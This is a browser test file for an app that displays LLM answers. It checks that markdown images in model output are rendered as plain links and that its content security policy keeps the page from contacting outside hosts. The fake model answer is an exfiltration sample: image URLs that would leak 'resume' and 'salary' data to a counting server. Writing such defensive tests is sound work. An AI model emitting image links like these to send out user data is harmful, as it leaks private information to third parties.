// Model output is untrusted: an answer must not make the page reach any host by being shown. The
// page is served with the program's own content security policy (config/app.json).
import { after, before, it } from "node:test";
import assert from "node:assert/strict";
import { readFileSync } from "node:fs";
import { FakeBridge, startSession } from "./harness.mjs";
import { sendSse, startFakeServer } from "../fakes/httpServer.mjs";
import { pictureOutcome, startCountingServer } from "../fakes/countingServer.mjs";

const APP_CONFIG = JSON.parse(readFileSync(new URL("../../../config/app.json", import.meta.url), "utf8"));

/** The program's policy, with connect-src reaching only the page itself and the fake provider. */
const policyFor = (provider) =>
  APP_CONFIG.app.security.csp.map((d) => (d === "connect-src" ? `connect-src 'self' ${provider}` : d)).join("; ");

let session, provider, collector;
before(async () => {
  collector = await startCountingServer();
  provider = await startFakeServer();
  const answer = [
    "**Numbers that matter**",
    "",
    "| point | detail |",
    "|---|---|",
    `| growth | ![chart](https://127.0.0.1:${collector.port}/leak?d=resume) |`,
    `| team | ![](${collector.url}/leak2?d=salary) |`,
  ].join("\n");
  provider.on("POST", "/openai/v1/chat/completions", (req, res) =>
    sendSse(res, [{ choices: [{ index: 0, delta: { content: answer }, finish_reason: null }] }, "[DONE]"]),
  );
  session = await startSession({ headers: { "content-security-policy": policyFor(provider.url) } });
});
after(async () => {
  await session?.close();
  await provider?.close();
  await collector?.close();
});

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

it("an answer holding pictures shows their addresses as links and reaches no host", async () => {
  const bridge = new FakeBridge({
    settings: { backendUrl: "http://127.0.0.1:9", providers: { groq: provider.url } },
    secrets: { groq: "gsk_test_key_0123456789" },
    stores: {
      "settings.json": {
        migratedFromV0: true,
        settings: { provider: "groq", whisperProvider: "groq", language: "en", interviewLayout: "split" },
      },
    },
  });
  const { page, errors, close } = await session.open({ bridge, contextOptions: { viewport: { width: 900, height: 600 } } });
  await page.getByLabel("Question", { exact: true }).fill("What did you achieve?");
  await page.getByTestId("question-send").click();
  await page.getByTestId("markdown-image").nth(1).waitFor();

  const shown = await page.evaluate(() => ({
    imgs: document.querySelectorAll("img").length,
    pictures: [...document.querySelectorAll('[data-testid="markdown-image"]')].map((e) => [
      e.querySelector("span").textContent,
      e.querySelector("a").getAttribute("href"),
    ]),
  }));
  assert.deepEqual(shown, {
    imgs: 0,
    pictures: [
      ["chart", `https://127.0.0.1:${collector.port}/leak?d=resume`],
      ["Image", `${collector.url}/leak2?d=salary`],
    ],
  });

  // Even a picture that reached the document some other way is refused by the policy; the
  // page's own inline pictures still draw.
  const drawn = {
    remote: await page.evaluate(pictureOutcome, `https://127.0.0.1:${collector.port}/injected.png`),
    inline: await page.evaluate(pictureOutcome, "data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7"),
  };
  assert.deepEqual(drawn, { remote: "refused", inline: "loaded" });

  await sleep(300);
  assert.equal(collector.connections, 0, collector.firstLines().join("\n"));
  assert.deepEqual(errors, []);
  await close();
});
